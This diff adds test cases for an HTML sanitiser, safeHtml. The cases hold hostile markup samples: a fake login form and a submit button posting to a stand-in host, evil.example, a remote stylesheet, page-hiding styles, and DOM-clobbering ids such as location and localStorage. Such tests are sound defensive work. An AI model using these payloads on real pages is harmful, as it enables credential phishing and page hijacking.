@@ -1,5 +1,6 @@
 import { describe, expect, it } from 'vitest'
-import { KEPT_CLICK_HANDLERS, safeHtml } from './safeHtml'
+import { KEPT_CLICK_HANDLERS } from '../../../contract/markup'
+import { RESERVED_GLOBALS, safeHtml } from './safeHtml'
 
 describe('safeHtml', () => {
   it.each([
@@ -9,6 +10,27 @@ describe('safeHtml', () => {
     ['a click handler not on the list', '<a href="#" onclick="window.__x=1">go</a>', '<a href="#">go</a>'],
     ['a listed handler with more after it', '<a onclick="triggerLink(event);window.__x=1">go</a>', '<a>go</a>'],
     ['an inline frame', '<iframe srcdoc="<script>1</script>"></iframe>', ''],
+    [
+      'a fake log-in form',
+      '<form action="https://evil.example/steal" method="post"><p>Log in again</p>' +
+        '<input name="user"><input type="password" name="password"><button>Log in</button></form>',
+      '<p>Log in again</p><button type="button">Log in</button>',
+    ],
+    ['a style sheet and its rules', '<style>body{visibility:hidden}</style><p>hi</p>', '<p>hi</p>'],
+    ['a style sheet left open', '<p>hi</p><STYLE media="all">p{display:none}', '<p>hi</p>'],
+    ['a linked style sheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>hi</p>', '<p>hi</p>'],
+    [
+      'fields a page form would take, leaving their text',
+      '<textarea>a</textarea><select><option>b</option></select><output name="o">c</output>',
+      'abc',
+    ],
+    [
+      'a button that would send a form of the page',
+      '<button type="submit" form="login-form" formaction="https://evil.example/">Go</button>',
+      '<button type="button">Go</button>',
+    ],
+    ['a name the window answers to', '<img src="x" name="LiveChatWidget"><a name="top">x</a>', '<img src="x"><a>x</a>'],
+    ['the id of a window property', '<p id="location">x</p><p id="localStorage">y</p>', '<p>x</p><p>y</p>'],
   ])('takes out %s', (_case, html, kept) => {
     expect(safeHtml(html)).toBe(kept)
   })
@@ -25,9 +47,16 @@ describe('safeHtml', () => {
     expect(safeHtml(html)).toBe(html)
   })
 
-  it('keeps the section ids a page jumps to', () => {
-    const html = '<h3 id="cookie-parent">Cookies</h3><div id="cookie">text</div>'
+  it('keeps the section ids a page jumps to, and its section headers as buttons', () => {
+    const html =
+      '<h3 id="cookie-parent">Cookies</h3><div id="cookie">text</div>' +
+      '<div class="accordion-item" id="terms-item"><button type="button" class="accordion-header" id="terms">' +
+      '<span>Terms</span></button><div class="accordion-panel terms terms-item">text</div></div>'
     expect(safeHtml(html)).toBe(html)
+  })
+
+  it.each(RESERVED_GLOBALS)('gives no element the id %s, which the site reads on the window', (id) => {
+    expect(safeHtml(`<div id="${id}">x</div>`)).toBe('<div>x</div>')
   })
 
   it.each([
